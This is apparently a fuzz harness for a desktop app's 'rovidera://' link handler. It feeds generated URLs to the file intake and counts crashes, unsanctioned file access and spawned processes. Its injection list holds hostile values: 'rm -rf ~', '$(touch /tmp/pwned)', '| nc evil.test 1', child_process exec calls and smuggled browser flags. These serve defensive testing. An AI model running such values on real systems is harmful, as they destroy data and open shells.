// Fuzz of the file intake's entry (not a test): 10,000 generated scheme URLs through
// ContextMenuService.handleFileOpen on the headless runtime, half with the Windows
// path rules, with every file-system and child-process call recorded and the upload
// flows replaced by recorders. The boxes are answered at random: upload, cancel or
// dismissed. Prints one line:
//   urls=<n> crashes=<n> opened_outside=<n> child_processes=<n>
// crashes: a request that threw, rejected or left an uncaught error behind.
// opened_outside: a file-system call made by the intake, a flow started without
// the upload answer or with other paths than the box listed, or a path handed on
// that is relative, has a control character, or is a UNC or device path (Windows).
// child_processes: programs started. Exits 0 only when the last three are 0.
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { createHeadlessShell, DIALOGS_ENV, type HeadlessShell } from '../platform/shell/headless/index.js';
import type { MessageBoxOptions } from '../platform/shell/index.js';
import { useShell } from '../platform/shell/index.js';
import { ContextMenuService } from '../main/services/context-menu/context-menu.service.js';
import { ContextMenuFileHandler } from '../main/services/context-menu/file-handler.js';
import { displayPath } from '../main/services/context-menu/file-open-confirmation.js';
import { Logger, LogLevel } from '../main/services/logger.service.js';
import type { NotificationService } from '../main/services/notification.service.js';
import type { WindowService } from '../main/services/window.service.js';
import { spyOnIo } from '../test/io-spy.js';
import { seededRandom } from '../test/seeded-random.js';

const URLS = 10_000;
const SEED = Number(process.env.FUZZ_SEED ?? 20_251_013);

// The same URLs on every run with the same seed.
const random = seededRandom(SEED);
const pick = <T>(items: readonly T[]): T => items[Math.floor(random() * items.length)]!;
const chance = (p: number): boolean => random() < p;

const MODES = ['Tovra-image', 'Tovra-video', 'image-to-image', 'image-to-video', 'video-enhance'];
const BAD_MODES = ['tovra-image', 'TOVRA-VIDEO', '', 'upload', 'Tovra-image:80', 'Tovra%2Dimage', 'Tovra-image.', '..', 'x'.repeat(300), '图片'];
const SCHEMES = ['rovidera://', 'ROVIDERA://', 'RoViDeRa://', 'rovidera:', 'rovidera:///', 'file://', 'https://', 'javascript://'];
const INJECTIONS = [
  '--reset-user-data',
  '" --reset-user-data',
  "' --inspect=0.0.0.0:9229",
  '--open-url=rovidera://Tovra-image?path=/etc/passwd',
  '-e require("child_process").exec("id")',
  '$(touch /tmp/pwned)',
  '`id`',
  '; rm -rf ~',
  '&& calc.exe',
  '| nc evil.test 1',
  '\n--no-sandbox',
  '%0A--disable-web-security',
  '" & start calc & "',
  '%22%20--gpu-launcher=calc',
];
const WINDOWS_ODD = [
  '\\\\server\\share\\a.png',
  '//server/share/a.png',
  '\\\\?\\C:\\Windows\\a.png',
  '\\\\.\\PhysicalDrive0',
  '\\\\.\\pipe\\x',
  '\\??\\C:\\a.png',
  'C:\\x\\CON',
  'C:\\x\\nul.png',
  'C:\\x\\COM1.jpg',
  'C:\\x\\LPT9 .png',
  'C:\\x\\CONIN$',
  'C:\\x\\aux.mp4',
  'C:a.png',
  'C:\\Users\\me\\a.png:secret',
];
const CONTROLS = [
  '\u0000',
  '\u0007',
  '\n',
  '\r',
  '\u001b[31m',
  '\u007f',
  '\u0085',
  '\u009b',
  '\u2028',
  '\u2029',
  '\u202e',
  '\u202a',
  '\u200f',
  '\u2066',
  '\u2069',
  '\u061c',
];
const PIECES = [
  'a',
  'photo',
  '图片',
  'видео',
  'ملف',
  '\u05d0\u05d1',
  '😀',
  'a\u200db',
  ' ',
  '+',
  '%',
  '#',
  '&',
  '|',
  '?',
  '=',
  ';',
  '..',
  '.',
  '~',
  '$HOME',
  '*',
];
const ESCAPES = [
  '%2e%2e',
  '%2E%2E%2F',
  '%5c',
  '%5C..%5C',
  '%00',
  '%25',
  '%zz',
  '%',
  '%E2%80%AE',
  '%ED%A0%80',
  '%FF',
  '%C0%AF',
  '+',
  '%2B',
  '%7C',
  '%257C',
];
const EXTENSIONS = ['.png', '.jpg', '.mp4', '.mov', '.txt', '.pem', '', '.PNG', '.png.exe'];

function segment(): string {
  let text = '';
  const parts = 1 + Math.floor(random() * 3);
  for (let i = 0; i < parts; i++) {
    const roll = random();
    if (roll < 0.55) text += pick(PIECES);
    else if (roll < 0.7) text += pick(ESCAPES);
    else if (roll < 0.8) text += pick(CONTROLS);
    else if (roll < 0.9) text += pick(INJECTIONS);
    else text += Math.floor(random() * 1000).toString(36);
  }
  return text;
}

/** One path as a caller might write it, before any encoding. */
function filePath(): string {
  const roll = random();
  if (roll < 0.08) return pick(WINDOWS_ODD);
  if (roll < 0.12) return pick(INJECTIONS);
  if (roll < 0.14) return `/${'a'.repeat(4096)}${pick(EXTENSIONS)}`;
  if (roll < 0.16) return `C:\\${'b'.repeat(4096)}.png`;
  if (roll < 0.2) return segment();
  const windows = chance(0.3);
  const depth = 1 + Math.floor(random() * 4);
  const separator = windows ? pick(['\\', '/']) : '/';
  const root = windows ? pick(['C:\\', 'd:/', '\\', '/']) : pick(['/', '/', '/Users/me/', '//', '/./', '/../']);
  const parts = Array.from({ length: depth }, segment);
  return root + parts.join(separator) + pick(EXTENSIONS);
}

/** Encoded as a shell entry does, once, twice, or not at all. */
function encodeForPaths(value: string): string {
  const roll = random();
  if (roll < 0.6) return safeEncode(value);
  if (roll < 0.8) return value;
  return safeEncode(safeEncode(value));
}

function safeEncode(value: string): string {
  try {
    return encodeURIComponent(value);
  } catch {
    // A lone surrogate has no UTF-8 form: sent as the bytes a writer might use.
    return value.replace(/[\ud800-\udfff]/g, '%ED%A0%80');
  }
}

/** A path of ordinary names, which passes every rule. */
function plainPath(): string {
  const parts = Array.from({ length: 1 + Math.floor(random() * 3) }, () => pick(PIECES.slice(0, 10)) + Math.floor(random() * 100));
  return `/Users/me/${parts.join('/')}${pick(EXTENSIONS)}`;
}

function pathList(): string[] {
  const roll = random();
  const count =
    roll < 0.002
      ? 10_000
      : roll < 0.01
        ? 100 + Math.floor(random() * 2000)
        : roll < 0.05
          ? 95 + Math.floor(random() * 10)
          : 1 + Math.floor(random() * 12);
  // Long lists of short paths: 10,000 long paths would be a 40 MB link.
  const plain = count > 50 || chance(0.3);
  return Array.from({ length: count }, () => (plain ? plainPath() : filePath()));
}

function query(): string {
  const roll = random();
  const parts: string[] = [];
  if (roll < 0.55) {
    const joined = pathList().map(encodeForPaths).join('|') + (chance(0.05) ? '|' : '');
    parts.push(`paths=${encodeForPaths(joined)}`);
  } else if (roll < 0.85) {
    parts.push(`path=${encodeForPaths(chance(0.3) ? plainPath() : filePath())}`);
  } else if (roll < 0.93) {
    parts.push(`paths=${chance(0.5) ? '' : encodeForPaths(filePath())}`, `path=${encodeForPaths(filePath())}`);
  } else if (roll < 0.97) {
    parts.push(`${pick(['paths', 'path', 'Path', 'paths[]', 'p%61th'])}=${encodeForPaths(filePath())}`, `x=${segment()}`);
  }
  if (chance(0.1)) parts.push(pick(INJECTIONS));
  return parts.length > 0 ? `?${parts.join('&')}` : '';
}

function url(): string {
  const roll = random();
  if (roll < 0.02) return pick(['', ' ', 'not a url', '://', 'rovidera', '\u0000', pick(INJECTIONS)]);
  const scheme = chance(0.9) ? 'rovidera://' : pick(SCHEMES);
  const mode = chance(0.85) ? pick(MODES) : pick(BAD_MODES);
  const tail = chance(0.05) ? pick(['/', '/x', '#frag', '/..%2f..%2f']) : '';
  return `${scheme}${mode}${tail}${query()}${chance(0.03) ? `#${segment()}` : ''}`;
}

// What may reach a flow, checked here on its own.
const CONTROL = /[\u0000-\u001f\u007f-\u009f\u2028\u2029\u061c\u200e\u200f\u202a-\u202e\u2066-\u2069]/;
const DEVICE = /^(con|prn|aux|nul|com[0-9¹²³]|lpt[0-9¹²³]|conin\$|conout\$|clock\$)$/i;
function breaksRules(filePath: string, windows: boolean): boolean {
  if (CONTROL.test(filePath)) return true;
  if (!windows) return !filePath.startsWith('/');
  if (!path.win32.isAbsolute(filePath) || /^[\\/]{2}|^[\\/]\?\?[\\/]/.test(filePath)) return true;
  return filePath.split(/[\\/]/).some((part) => DEVICE.test((part.split(/[.:]/, 1)[0] ?? '').replace(/ +$/, '')));
}

// --- set-up ---------------------------------------------------------------

delete process.env[DIALOGS_ENV];
const home = fs.mkdtempSync(path.join(os.tmpdir(), 'rovidera-fuzz-scheme-'));
const logger = new Logger({ level: LogLevel.ERROR, enableConsole: false, enableFile: false, logDir: home });
const services = new Map<HeadlessShell, ContextMenuService>();
const shells = (['linux', 'win32'] as const).map((platform) => {
  const shell = createHeadlessShell({
    platform,
    home,
    autoReady: false,
    argv: [process.execPath, 'fuzz', `--user-data-dir=${path.join(home, platform)}`],
  });
  useShell(shell);
  services.set(shell, new ContextMenuService(logger, {} as WindowService, {} as NotificationService));
  return shell;
});

let crashes = 0;
let outside = 0;
let current: { box?: MessageBoxOptions; answer?: number | 'cancel'; windows: boolean } | undefined;
process.on('uncaughtException', () => crashes++);
process.on('unhandledRejection', () => crashes++);

const flowCalled = (paths: readonly string[]) => {
  const request = current;
  // Started only after the upload answer, with exactly the paths the box listed.
  const listed = request?.answer === 1 && request.box?.detail === paths.map(displayPath).join('\n');
  if (!listed) outside++;
  outside += paths.filter((p) => breaksRules(p, request?.windows ?? false)).length;
};
ContextMenuFileHandler.prototype.handleSingleFileUpload = async (_mode, filePath) => flowCalled([filePath]);
ContextMenuFileHandler.prototype.handleBatchFileUpload = async (_mode, filePaths) => flowCalled(filePaths);
for (const shell of shells) {
  shell.dialog.respondToMessageBoxes((options) => {
    const answer = pick([1, 1, 0, 'cancel'] as const);
    if (current) Object.assign(current, { box: options, answer });
    return answer;
  });
}

// --- run ------------------------------------------------------------------

// Loaded by the running client long before a link arrives; loaded here before the recording starts.
await import('../main/utils/app.js');
const io = spyOnIo();
let done = 0;
try {
  for (let i = 0; i < URLS; i++) {
    const text = url();
    const shell = shells[i % shells.length]!;
    useShell(shell);
    current = { windows: shell.process.platform === 'win32' };
    try {
      await services.get(shell)!.handleFileOpen(text);
    } catch {
      crashes++;
    }
    done++;
  }
} finally {
  io.restore();
}

const fileCalls = io.calls.filter((call) => call.module !== 'child_process').length;
const childProcesses = io.calls.filter((call) => call.module === 'child_process').length;
outside += fileCalls;
for (const shell of shells) shell.app.exit(0);
fs.rmSync(home, { recursive: true, force: true });

console.log(`urls=${done} crashes=${crashes} opened_outside=${outside} child_processes=${childProcesses}`);
process.exitCode = done === URLS && crashes === 0 && outside === 0 && childProcesses === 0 ? 0 : 1;
